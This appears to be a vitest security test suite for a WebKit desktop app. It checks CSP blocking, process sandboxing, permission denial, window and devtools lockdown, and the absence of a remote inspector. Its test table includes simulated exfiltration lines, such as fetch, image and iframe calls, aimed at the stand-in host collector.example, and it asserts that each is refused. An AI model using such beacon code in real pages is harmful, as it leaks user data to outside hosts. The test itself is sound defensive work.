import { existsSync, readFileSync, readlinkSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { startAutomatedApp, type AutomatedApp } from './support/automatedApp.ts';
import { hostBinary, requireBinary, WINDOW_TITLE } from './support/binaries.ts';
import { processesOf } from './support/home.ts';
import { clickButton, openStartPage, waitForEditorAt, waitForText } from './support/page.ts';
import { holdsFor, poll } from './support/poll.ts';
import type { RecordingProxy } from './support/proxy.ts';
import { start, stop } from './support/processes.ts';
import { freePort, type Session } from './support/webdriver.ts';
import { screenshotColours, windowOfProcess, windowsTitled, x } from './support/x11.ts';

// What a script that got into the page could do in the real window, and what it could not: run
// more script, reach other hosts, see the user's files, get a permission, open a window.

let app: AutomatedApp;
let session: Session;
let proxy: RecordingProxy;

beforeAll(async () => {
  app = await startAutomatedApp({ apiKey: 'AIza-lockdown-test-key', recordNetwork: true });
  ({ session } = app);
  proxy = app.proxy!;
});

afterAll(() => app?.close());

/** Opens the page and starts recording the directives it breaks, from here on. */
async function openWatchedPage(): Promise<void> {
  await openStartPage(session);
  await session.execute(`
    window.__kvxViolations = [];
    document.addEventListener('securitypolicyviolation', (event) =>
      window.__kvxViolations.push(event.effectiveDirective));`);
}

const violations = () => session.execute<string[]>('return window.__kvxViolations;');

/** An element that runs `handler` when clicked, clicked for real: a user's gesture. */
async function clickRunning(handler: string): Promise<void> {
  await session.execute(
    `const target = document.createElement('button');
     target.id = 'kvx-probe';
     target.textContent = 'probe';
     target.style.position = 'fixed';
     target.style.inset = '0';
     target.style.zIndex = '9999';
     target.addEventListener('click', () => { target.remove(); ${handler} });
     document.body.append(target);`,
  );
  await session.click(await session.find('#kvx-probe'));
}

describe('the content security policy', () => {
  test('an inline script added to the page does not run, and eval is refused', async () => {
    await openWatchedPage();
    const outcome = await session.execute(`
      const script = document.createElement('script');
      script.textContent = 'window.__kvxInlineRan = true;';
      document.head.append(script);
      let evaluated;
      try { evaluated = String(eval('6 * 7')); } catch (error) { evaluated = error.name; }
      return { inlineRan: window.__kvxInlineRan === true, evaluated };`);
    expect(outcome).toEqual({ inlineRan: false, evaluated: 'EvalError' });
    await poll('the violations to be reported', async () =>
      (await violations()).length >= 2 ? true : undefined,
    );
    expect((await violations()).every((name) => name.startsWith('script-src'))).toBe(true);
  });

  test.each([
    ['a fetch', 'connect-src', "fetch('https://collector.example/steal').catch(() => 0);"],
    ['a picture', 'img-src', "new Image().src = 'https://collector.example/pixel.png';"],
    [
      'a frame',
      'frame-src',
      "const f = document.createElement('iframe'); f.src = 'https://collector.example/'; document.body.append(f);",
    ],
  ])(
    '%s from another host is refused before it reaches the network',
    async (_what, directive, code) => {
      await openWatchedPage();
      await session.execute(code);
      await poll(`a ${directive} violation`, async () =>
        (await violations()).includes(directive) ? true : undefined,
      );
      // The proxy sees every connection the program tries.
      expect(
        await holdsFor(
          1000,
          async () => !proxy.requests().some((line) => line.includes('collector.example')),
        ),
      ).toBe(true);
    },
  );

  test('what the page needs still leaves: fonts, the picture and the AI request', async () => {
    await openWatchedPage();
    await clickButton(session, '[ NEW DIALOGUE ]');
    await waitForEditorAt(session, 'root');
    await session.click(await session.find('button[title="Suggest Reply with AI"]'));
    await waitForText(session, '.editor-message', 'Failed to get suggestion from Gemini API.');

    const hosts = proxy.requests().map((line) => line.split(' ')[1]);
    expect(hosts).toContain('fonts.googleapis.com:443');
    expect(hosts).toContain('picsum.photos:443');
    expect(hosts).toContain('generativelanguage.googleapis.com:443');
    expect(await violations()).toEqual([]);
  });
});

describe('the web process sandbox', () => {
  test("the page's process cannot see a file in the user's home, the program can", async () => {
    const secret = join(app.home.home, 'unsent-dialogue.npd');
    writeFileSync(secret, 'NPCName "Secret"\n');
    const programs = processesOf(app.home, { except: [app.driver.process.pid] });
    const named = (name: string) =>
      programs.filter((pid) => readFileSync(`/proc/${pid}/comm`, 'utf8').trim() === name);
    const [host] = named('kvx-novaro');
    const [page] = named('WebKitWebProces');
    if (host === undefined || page === undefined)
      throw new Error(`no program and page process among ${programs.join(', ')}`);

    // Each process's own view of the file system.
    expect(existsSync(`/proc/${host}/root${secret}`)).toBe(true);
    expect(existsSync(`/proc/${page}/root${secret}`)).toBe(false);
    expect(readlinkSync(`/proc/${page}/ns/mnt`)).not.toBe(readlinkSync(`/proc/${host}/ns/mnt`));
  });
});

describe('permissions', () => {
  test.each([
    [
      'location',
      `return new Promise((resolve) => navigator.geolocation.getCurrentPosition(
         () => resolve('granted'), (error) => resolve(error.code === error.PERMISSION_DENIED ? 'denied' : 'failed')));`,
    ],
    ['notifications', 'return Notification.requestPermission();'],
  ])('%s: denied', async (_what, script) => {
    await openStartPage(session);
    expect(await session.execute(script)).toBe('denied');
  });

  test('pointer lock, asked for on a click: denied', async () => {
    await openStartPage(session);
    await session.execute(`
      window.__kvxPointerLock = 'no answer';
      document.addEventListener('pointerlockchange', () => (window.__kvxPointerLock = 'locked'));
      document.addEventListener('pointerlockerror', () => (window.__kvxPointerLock = 'denied'));`);
    await clickRunning("document.querySelector('#root').requestPointerLock();");
    const answer = await poll('an answer to the pointer lock', async () => {
      const state = await session.execute<string>('return window.__kvxPointerLock;');
      return state === 'no answer' ? undefined : state;
    });
    expect(answer).toBe('denied');
  });
});

describe('new windows and developer tools', () => {
  test('window.open, a link to a new window and the inspector keys open nothing; the page stays', async () => {
    await openStartPage(session);
    await session.execute('window.__kvxMark = "still here";');
    await clickRunning("window.__kvxOpened = String(window.open('kvx://localhost/index.html'));");
    await clickRunning(
      `const link = document.createElement('a');
       link.href = 'kvx://localhost/index.html'; link.target = '_blank';
       document.body.append(link); link.click();`,
    );
    const [appWindow] = await windowsTitled(app.xsession, WINDOW_TITLE);
    await x(app.xsession, 'xdotool', ['windowactivate', '--sync', appWindow!]);
    await x(app.xsession, 'xdotool', ['key', 'ctrl+shift+i', 'F12']);

    const visibleWindows = async () =>
      (await x(app.xsession, 'xdotool', ['search', '--onlyvisible', '--name', '.']))
        .split('\n')
        .filter(Boolean);
    expect(await holdsFor(2000, async () => (await visibleWindows()).length === 1)).toBe(true);
    expect(await visibleWindows()).toEqual([appWindow]);
    expect(await session.command('GET', '/window/handles')).toHaveLength(1);
    expect(
      await session.execute('return [window.__kvxOpened, window.__kvxMark, location.href];'),
    ).toEqual(['null', 'still here', 'kvx://localhost/index.html']);
  });
});

describe('the release build', () => {
  test('offers no remote inspector, even when the environment asks for one', async () => {
    requireBinary(hostBinary);
    const port = await freePort();
    const program = start(hostBinary, [], {
      ...app.xsession.env,
      ...app.home.env,
      WEBKIT_INSPECTOR_HTTP_SERVER: `127.0.0.1:${port}`,
    });
    try {
      const id = await windowOfProcess(app.xsession, program.pid, WINDOW_TITLE);
      await poll(
        'the page to paint',
        async () => ((await screenshotColours(app.xsession, id)) > 50 ? true : undefined),
        { timeoutMs: 30_000, intervalMs: 250 },
      );
      const answer = await fetch(`http://127.0.0.1:${port}/`).then(
        (response) => `answered ${response.status}`,
        () => 'nothing listens',
      );
      expect(answer).toBe('nothing listens');
    } finally {
      await stop(program);
    }
  });
});
